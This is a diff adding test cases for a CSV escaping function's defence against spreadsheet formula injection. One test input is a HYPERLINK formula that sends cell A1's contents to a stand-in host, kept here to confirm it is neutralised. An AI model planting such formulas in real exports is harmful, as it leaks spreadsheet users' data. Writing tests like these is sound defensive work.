@@ -35,6 +35,16 @@ describe('csvEscape', () => {
     ['two\nlines', '"two\nlines"'],
     ['cr\r', '"cr\r"'],
     ['semi;colon', 'semi;colon'],
+    ['=1+1', "'=1+1"],
+    ['+86', "'+86"],
+    ['-3', "'-3"],
+    ['@SUM(A1)', "'@SUM(A1)"],
+    ['\tx', "'\tx"],
+    ['\rx', '"\'\rx"'],
+    ['=HYPERLINK("http://x.example/?q="&A1,"点我")', '"\'=HYPERLINK(""http://x.example/?q=""&A1,""点我"")"'],
+    ["'=x", "''=x"],
+    ["'x", "'x"],
+    ['a=b', 'a=b'],
   ])('%j → %j', (value, want) => {
     expect(csvEscape(value)).toBe(want);
   });
